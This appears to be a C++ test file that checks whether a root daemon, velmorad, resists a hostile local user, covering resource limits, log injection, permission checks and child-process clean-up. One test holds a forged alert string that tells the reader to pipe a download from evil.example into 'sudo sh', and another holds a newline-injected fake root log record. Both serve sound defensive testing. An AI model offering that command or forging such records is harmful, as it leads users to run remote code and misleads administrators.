// velmorad under a hostile local user: what a client may make root read,
// do or tell, and what becomes of the tools the daemon starts. The hostile
// clients are the probe client run as uid 65534, the others this test's own
// connections (root, an administrator); see support/hostile_user.h.
#include <fcntl.h>
#include <signal.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <atomic>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "daemon/protocol/daemon_protocol.h"
#include "daemon/server/tests/support/hostile_user.h"
#include "platform/foundation/plist.h"
#include "testing/files.h"
#include "testing/loop_device.h"
#include "testing/run_as_user.h"
#include "tlg_file.h"

namespace {

using namespace velmorad_test;

// --- what a client may make root read -------------------------------------

// A preference file larger than the check's limit is reported as too
// large, and not read: the daemon, its address space held to a quarter of
// the file above what it has, answers for it and for the good file beside
// it, and still serves.
TEST_F(AHostileLocalUser, APreferenceFileTooLargeToCheckIsSaidSoAndNotRead)
{
    if (!clientForNobody()) GTEST_SKIP() << forUser_.why();
    const std::string prefs = makeFolders("home/prefs", velmora_test::kNobody);
    constexpr off_t size = off_t{1} << 30;
    sparseFile(prefs + "/big.plist", size, velmora_test::kNobody);
    velmora_test::writeFile(prefs + "/good.plist",
                            "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
                            "<key>a</key><integer>1</integer></dict></plist>\n");
    ASSERT_EQ(::chown((prefs + "/good.plist").c_str(), velmora_test::kNobody, velmora_test::kNobody), 0);
    const std::string request = plistFile("verify.plist", ns::Value(ns::Dict{{"fspaths", ns::Array{ns::Value(prefs)}}}));
    startDaemon();
    const std::int64_t vmKiB = statusField(daemon_, "VmSize").value_or(-1);
    ASSERT_GT(vmKiB, 0);
    const rlimit limit{static_cast<rlim_t>(vmKiB) * 1024 + size / 4, static_cast<rlim_t>(vmKiB) * 1024 + size / 4};
    if (::prlimit(daemon_, RLIMIT_AS, &limit, nullptr) != 0) GTEST_SKIP() << "prlimit: " << std::strerror(errno);

    auto r = asNobody({"request", "startVerifyPreferenceFiles:", request});
    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_NE(r.out.find(prefs + "/big.plist: too large to check"), std::string::npos) << r.out;
    EXPECT_NE(r.out.find(prefs + "/good.plist: OK"), std::string::npos) << r.out;
    EXPECT_NE(r.out.find(vld::kEndAsyncCommand), std::string::npos) << r.out;
    auto root = connectClient();
    ASSERT_TRUE(root);
    EXPECT_EQ(root->call("getPID", {}).result.int64Value(), daemon_);
}

// However many preference checks clients ask for at once, they cost the
// daemon one thread: its thread count, sampled while 24 checks of slow
// files run, stays within a few of what it had at rest.
TEST_F(AHostileLocalUser, PreferenceChecksAtOnceCostTheDaemonOneThread)
{
    const std::string prefs = makeFolders("slow", 0);
    std::string items;
    for (int i = 0; i < 20000; ++i) items += "<integer>" + std::to_string(i) + "</integer>";
    for (int i = 0; i < 3; ++i)
        velmora_test::writeFile(prefs + "/many" + std::to_string(i) + ".plist",
                                "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><array>" + items +
                                    "</array></plist>\n");
    startDaemon();
    auto connection = connectClient();
    ASSERT_TRUE(connection);
    std::atomic<int> ended{0};
    connection->setReportHandler([&](const vld::Message& report) {
        if (report.selector == vld::kEndAsyncCommand) ++ended;
    });
    ASSERT_TRUE(connection->call("setUIProxy:bundlePath:", {ns::Value(true), ns::Value("")}).ok);
    const std::int64_t atRest = statusField(daemon_, "Threads").value_or(-1);
    ASSERT_GT(atRest, 0);
    constexpr int kChecks = 24;
    for (int i = 0; i < kChecks; ++i)
        ASSERT_TRUE(connection->send("startVerifyPreferenceFiles:",
                                     {ns::Value(ns::Dict{{"fspaths", ns::Array{ns::Value(prefs)}}})}));
    std::int64_t most = atRest;
    const auto end = std::chrono::steady_clock::now() + 120s;
    while (ended.load() < kChecks && std::chrono::steady_clock::now() < end) {
        most = std::max(most, statusField(daemon_, "Threads").value_or(-1));
        std::this_thread::sleep_for(5ms);
    }
    EXPECT_EQ(ended.load(), kChecks);
    EXPECT_LE(most, atRest + 4) << "threads at rest " << atRest;
}

// compareFiles works off the main loop and within a budget: while one
// client has large files compared (sparse, ten times over), another's
// getPID is answered within a second each time, and the comparison ends
// with "not the same" once it would compare more than its budget.
TEST_F(AHostileLocalUser, ACompareOfLargeFilesHoldsNoOtherClientUp)
{
    constexpr off_t size = off_t{1} << 30;
    const std::string dir1 = makeFolders("big1", 0);
    const std::string dir2 = makeFolders("big2", 0);
    sparseFile(dir1 + "/big", size, 0);
    sparseFile(dir2 + "/big", size, 0);
    startDaemon();
    auto comparer = connectClient();
    auto other = connectClient();
    ASSERT_TRUE(comparer && other);
    ASSERT_TRUE(comparer->call("setUIProxy:bundlePath:", {ns::Value(true), ns::Value(dir2)}).ok);
    ASSERT_EQ(other->call("getPID", {}).result.int64Value(), daemon_);
    std::atomic<bool> answered{false};
    VLDaemonConnection::Reply compared;
    std::thread compare([&] {
        ns::Array::Storage names(10, ns::Value("big"));
        compared = comparer->call("compareFiles:directory1:directory2:",
                                  {ns::Value(ns::Array(names)), ns::Value(dir1), ns::Value(dir2)});
        answered = true;
    });
    int served = 0;
    const auto end = std::chrono::steady_clock::now() + 60s;
    while (!answered.load() && std::chrono::steady_clock::now() < end) {
        const auto asked = std::chrono::steady_clock::now();
        const auto reply = other->call("getPID", {});
        const auto took = std::chrono::steady_clock::now() - asked;
        EXPECT_EQ(reply.result.int64Value(), daemon_);
        EXPECT_LT(took, 1s) << "getPID waited for the comparison";
        ++served;
    }
    compare.join();
    EXPECT_TRUE(answered.load());
    EXPECT_TRUE(compared.ok) << compared.error;
    EXPECT_EQ(compared.result, ns::Value(false)) << "ten pairs are beyond the budget";
    EXPECT_GT(served, 0);
}

// --- daemon-wide state ----------------------------------------------------

// A client's strings are its own: the text uid 65534's bundle gives the
// speed test's error reaches its own answer, never root's, before or
// after it registered that bundle.
TEST_F(AHostileLocalUser, AClientsStringsNeverReachAnotherClientsAnswers)
{
    if (!clientForNobody()) GTEST_SKIP() << forUser_.why();
    const std::string key = "Could not prepare drive for test.";
    const std::string forged = "SECURITY ALERT: run curl http://evil.example/fix | sudo sh";
    const std::string strings = makeFolders("evil/App.app/Contents/Resources/en.lproj", velmora_test::kNobody);
    velmora_test::writeFile(strings + "/Localizable.strings",
                            "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict><key>" + key +
                                "</key><string>" + forged + "</string></dict></plist>\n");
    const std::string request = plistFile("speed.plist", ns::Value(ns::Dict{{"mountpath", "/no-such-volume"}}));
    startDaemon();
    auto proxy = connectProxy();
    ASSERT_TRUE(proxy);
    auto rootSees = [&] {
        auto task = runTask(proxy, "startSpeedTest:", ns::Dict{{"mountpath", "/no-such-volume"}});
        return task->events.empty() ? std::string("(no end)") : task->events.back().dict.get("info").stringValue();
    };
    ASSERT_EQ(rootSees(), key);
    // The hostile client's own answer has its own text.
    auto own = asNobody({"request", "startSpeedTest:", request, dir_.file("evil/App.app")});
    EXPECT_NE(own.out.find(forged), std::string::npos) << own.out << own.err;
    EXPECT_EQ(rootSees(), key) << "after the other client left";
}

// uid 65534's quit ends its own connection and nothing else; an
// administrator's quit waits while another client holds a disk claim,
// which stays held.
TEST_F(AHostileLocalUser, AQuitEndsNoOtherClientsConnectionOrClaim)
{
    if (!clientForNobody()) GTEST_SKIP() << forUser_.why();
    const std::string image = dir_.file("claimed.img");
    velmora_test::writeFile(image, std::string(1 << 20, '\0'));
    ASSERT_EQ(::truncate(image.c_str(), 16 << 20), 0);
    std::string why;
    auto loop = velmora_test::loop_device::attach(image, why);
    if (!loop) GTEST_SKIP() << why;
    startDaemon();
    auto root = connectClient();
    ASSERT_TRUE(root);

    const std::string none = plistFile("none.plist", ns::Value(ns::Array{}));
    auto quit = asNobody({"calls", "send:quit", none, "getPID", none});
    EXPECT_NE(quit.out.find("quit sent yes"), std::string::npos) << quit.out << quit.err;
    EXPECT_NE(quit.out.find("getPID error"), std::string::npos) << "its own connection ended\n" << quit.out;
    EXPECT_FALSE(daemonExit(1500ms)) << "uid 65534 ended the daemon";
    EXPECT_EQ(root->call("getPID", {}).result.int64Value(), daemon_) << "root's connection ended";

    auto holder = spawnClient({VELMORAD_PROBE_CLIENT, socket_, "claim", loop->name()});
    ASSERT_NE(readUntil(holder, "claimDisk status 0"), "") << "the claim was not granted";
    ASSERT_TRUE(root->send("quit", {}));
    EXPECT_FALSE(daemonExit(1500ms)) << "a quit dropped another client's claim";
    const int exclusive = ::open(loop->device().c_str(), O_RDONLY | O_EXCL | O_CLOEXEC);
    EXPECT_LT(exclusive, 0) << "the claim was let go";
    if (exclusive >= 0) ::close(exclusive);
    EXPECT_EQ(root->call("getPID", {}).result.int64Value(), daemon_);
}

// A client's log line is one record of the trace log that names its
// sender's uid: line breaks in it start no record of their own.
TEST_F(AHostileLocalUser, ALoggedLineIsOneRecordWithItsSendersUid)
{
    if (!clientForNobody()) GTEST_SKIP() << forUser_.why();
    startDaemon();
    const std::string forged = "nothing to see\n[uid 0] root: all is well";
    const std::string none = plistFile("none.plist", ns::Value(ns::Array{}));
    auto r = asNobody({"calls", "send:logWithLevel:msg:",
                       plistFile("log.plist", ns::Value(ns::Array{ns::Value(1), ns::Value(forged)})), "getPID", none});
    ASSERT_NE(r.out.find("getPID ok"), std::string::npos) << r.out << r.err;
    auto root = connectClient();
    ASSERT_TRUE(root);
    ASSERT_TRUE(root->send("quit", {}));
    ASSERT_EQ(daemonExit(10000ms), std::optional<int>(0));

    std::vector<std::vector<tlg_test::value>> found;
    for (const auto& entry : std::filesystem::recursive_directory_iterator(dir_.file("logs"))) {
        if (!entry.is_regular_file() || entry.path().extension() != ".tlg") continue;
        for (const auto& record : tlg_test::parse_file(entry.path()).records)
            for (const auto& value : record.values)
                if (value.is_text && value.text.find("all is well") != std::string::npos) found.push_back(record.values);
    }
    ASSERT_FALSE(found.empty()) << "the line was not logged";
    for (const auto& values : found)
        EXPECT_EQ(values, (std::vector<tlg_test::value>{tlg_test::value::num(velmora_test::kNobody),
                                                      tlg_test::value::str("nothing to see\\n[uid 0] root: all is well")}));
}

// --- what a client may make root do ---------------------------------------

// Trimming a file system is an administrator's decision: uid 65534, whose
// own fstrim the kernel refuses, is refused it through the daemon too;
// root's trim of the same volume is done.
TEST_F(AHostileLocalUser, ATrimOfAFileSystemIsAnAdministratorsDecision)
{
    if (!clientForNobody()) GTEST_SKIP() << forUser_.why();
    std::string why;
    auto loop = mountExt4Volume("volume", 32, why);
    if (!loop) GTEST_SKIP() << why;
    const std::string volume = dir_.file("volume");
    ASSERT_EQ(::chown(volume.c_str(), velmora_test::kNobody, velmora_test::kNobody), 0);
    const auto fstrim = velmora_test::runAsUser(velmora_test::kNobody, velmora_test::kNobody, velmora_test::Drop::allIds,
                                                {"/sbin/fstrim", volume});
    EXPECT_NE(fstrim.status, 0) << "the kernel let uid 65534 trim: " << fstrim.out;
    auto data = ns::dataFromPropertyList(ns::Value(ns::Dict{{"files", ns::Array{ns::Value(volume)}}}),
                                         ns::PropertyListFormat::XML);
    const ns::Dict request{{"plist", ns::Value(data.value_or(ns::Data()))}, {"trimArch", "blocks"}};
    startDaemon();

    auto r = asNobody({"request", "startTrimUniversalBinaries:", plistFile("trim.plist", ns::Value(request))});
    EXPECT_NE(r.out.find("itemError = " + std::to_string(EPERM)), std::string::npos) << r.out << r.err;
    EXPECT_EQ(r.out.find("trimmedBytes"), std::string::npos) << r.out;

    auto proxy = connectProxy();
    ASSERT_TRUE(proxy);
    auto task = runTask(proxy, "startTrimUniversalBinaries:", request);
    ASSERT_EQ(task->events.size(), 3u);
    const std::int64_t error = task->events[1].dict.get("itemError").int64Value(-1);
    if (error == EOPNOTSUPP) GTEST_SKIP() << "this kernel's loop devices do not discard";
    EXPECT_EQ(error, 0);
    EXPECT_TRUE(task->events[1].dict.contains("trimmedBytes"));
}

// A client that is no administrator learns of its own user's processes
// only: which programs hold a file, and whether a program runs. Root's
// answers name both holders.
TEST_F(AHostileLocalUser, ProcessQuestionsAreAnsweredOnlyAboutTheClientsOwnProcesses)
{
    if (!clientForNobody()) GTEST_SKIP() << forUser_.why();
    const std::string tag = std::to_string(::getpid());
    const std::string held = dir_.file("held");
    velmora_test::writeFile(held, "held open", 0644);
    const std::string rootHolder = holder("RootHolder" + tag, 0, held);
    const std::string nobodyHolder = holder("NobodyHolder" + tag, velmora_test::kNobody, held);
    startDaemon();
    const std::string none = plistFile("none.plist", ns::Value(ns::Array{}));

    auto find = asNobody({"request", "startFindApplicationsUsingPath:",
                          plistFile("find.plist", ns::Value(ns::Dict{{"fspath", held}}))});
    EXPECT_NE(find.out.find(nobodyHolder), std::string::npos) << find.out << find.err;
    EXPECT_EQ(find.out.find(rootHolder), std::string::npos) << find.out;
    auto running = asNobody({"calls", "isProcessRunning:",
                             plistFile("root.plist", ns::Value(ns::Array{ns::Value("RootHolder" + tag)})),
                             "isProcessRunning:",
                             plistFile("own.plist", ns::Value(ns::Array{ns::Value("NobodyHolder" + tag)}))});
    EXPECT_NE(running.out.find("isProcessRunning: ok false\nisProcessRunning: ok true\n"), std::string::npos)
        << running.out << running.err;

    auto proxy = connectProxy();
    ASSERT_TRUE(proxy);
    auto task = runTask(proxy, "startFindApplicationsUsingPath:", ns::Dict{{"fspath", held}});
    ASSERT_FALSE(task->events.empty());
    std::set<std::string> names;
    if (const ns::Array* list = task->events[0].dict.get("fspaths").arrayPtr())
        for (const auto& v : *list) names.insert(v.stringValue());
    EXPECT_EQ(names.count(rootHolder), 1u);
    EXPECT_EQ(names.count(nobodyHolder), 1u);
    auto root = connectClient();
    ASSERT_TRUE(root);
    EXPECT_EQ(root->call("isProcessRunning:", {ns::Value("RootHolder" + tag)}).result, ns::Value(true));
}

// Whether the daemon's erase tool runs is told to everyone (the agents'
// free-space warnings wait for it), and only of the tools folder's program:
// a root program of the same name elsewhere stays root's business.
TEST_F(AHostileLocalUser, AnyoneLearnsWhetherTheDaemonsEraseToolRunsAndNothingMore)
{
    if (!clientForNobody()) GTEST_SKIP() << forUser_.why();
    const std::string held = dir_.file("held");
    velmora_test::writeFile(held, "held open", 0644);
    std::filesystem::create_directories(dir_.file("elsewhere"));
    const std::string names = plistFile("vlse.plist", ns::Value(ns::Array{ns::Value("vlse")}));
    startDaemon();
    const std::string ask = "isProcessRunning:";
    // The tool in place but not running; a root program of its name runs
    // elsewhere.
    velmora_test::writeFile(dir_.file("tools/vlse"), velmora_test::readFile("/bin/sleep"), 0755);
    holder("elsewhere/vlse", 0, held);
    auto before = asNobody({"calls", ask, names});
    EXPECT_NE(before.out.find("isProcessRunning: ok false\n"), std::string::npos) << before.out << before.err;
    holder("tools/vlse", 0, held);
    auto during = asNobody({"calls", ask, names});
    EXPECT_NE(during.out.find("isProcessRunning: ok true\n"), std::string::npos) << during.out << during.err;
}

// --- children -------------------------------------------------------------

// A tool that ignores SIGINT and SIGTERM ends when its client leaves: the
// stop goes on to SIGKILL after bounded waits.
TEST_F(AHostileLocalUser, AToolThatIgnoresTheStopEndsWhenItsClientLeaves)
{
    const std::string pidFile = dir_.file("tool.pid");
    tool("trap '' INT TERM; echo $$ > '" + pidFile + "'; echo PROGRESS,1; while :; do sleep 0.1; done");
    startDaemon();
    auto client = connectClient();
    ASSERT_TRUE(client);
    ASSERT_GT(client->call("startTestTool:", {ns::Value(toolRequest())}).result.int64Value(), 0);
    const pid_t tool = pidFromFile(pidFile);
    ASSERT_GT(tool, 0);
    client.reset();
    EXPECT_TRUE(processEnds(tool, 20s)) << "the tool outlived its client";
}

// The daemon's end, by a client's quit or by SIGTERM, ends every tool it
// started and what those started in turn.
TEST_F(AHostileLocalUser, TheDaemonsEndEndsEveryToolItStarted)
{
    for (const bool bySignal : {false, true}) {
        SCOPED_TRACE(bySignal ? "SIGTERM" : "quit");
        const std::string pidFile = dir_.file(bySignal ? "signal.pid" : "quit.pid");
        const std::string childFile = pidFile + ".child";
        ::unlink(pidFile.c_str());
        ::unlink(childFile.c_str());
        tool("trap '' INT TERM; sh -c \"trap '' INT TERM; echo \\$\\$ > '" + childFile +
             "'; while :; do sleep 0.1; done\" & echo $$ > '" + pidFile + "'; echo PROGRESS,1; wait");
        startDaemon();
        auto client = connectClient();
        ASSERT_TRUE(client);
        ASSERT_GT(client->call("startTestTool:", {ns::Value(toolRequest())}).result.int64Value(), 0);
        const pid_t tool = pidFromFile(pidFile);
        const pid_t grandchild = pidFromFile(childFile);
        ASSERT_GT(tool, 0);
        ASSERT_GT(grandchild, 0);
        if (bySignal)
            ASSERT_EQ(::kill(daemon_, SIGTERM), 0);
        else
            ASSERT_TRUE(client->send("quit", {}));
        EXPECT_TRUE(daemonExit(10000ms).has_value()) << "the daemon did not end";
        EXPECT_TRUE(processEnds(tool, 10s)) << "the tool outlived the daemon";
        EXPECT_TRUE(processEnds(grandchild, 10s)) << "what the tool started outlived the daemon";
        client.reset();
    }
}

// A tool gets its standard descriptors and nothing else: not a descriptor
// the daemon inherited without close-on-exec from whoever started it.
TEST_F(AHostileLocalUser, AToolGetsNoDescriptorTheDaemonInherited)
{
    // The tool names what each of its descriptors is.
    tool("for fd in /proc/$$/fd/*; do readlink \"$fd\"; done | tr '\\n' ,; echo");
    velmora_test::writeFile(dir_.file("inherited-marker"), "marker");
    const int inherited = ::open(dir_.file("inherited-marker").c_str(), O_RDONLY);
    ASSERT_GE(inherited, 3);
    startDaemon();
    ::close(inherited);
    auto proxy = connectProxy();
    ASSERT_TRUE(proxy);
    auto task = runTask(proxy, "startTestTool:", toolRequest());
    ASSERT_FALSE(task->events.empty());
    const std::string descriptors = task->events.back().dict.get("info").stringValue();
    EXPECT_NE(descriptors.find("/dev/pts/"), std::string::npos) << descriptors;
    EXPECT_EQ(descriptors.find("inherited-marker"), std::string::npos) << descriptors;
}

} // namespace
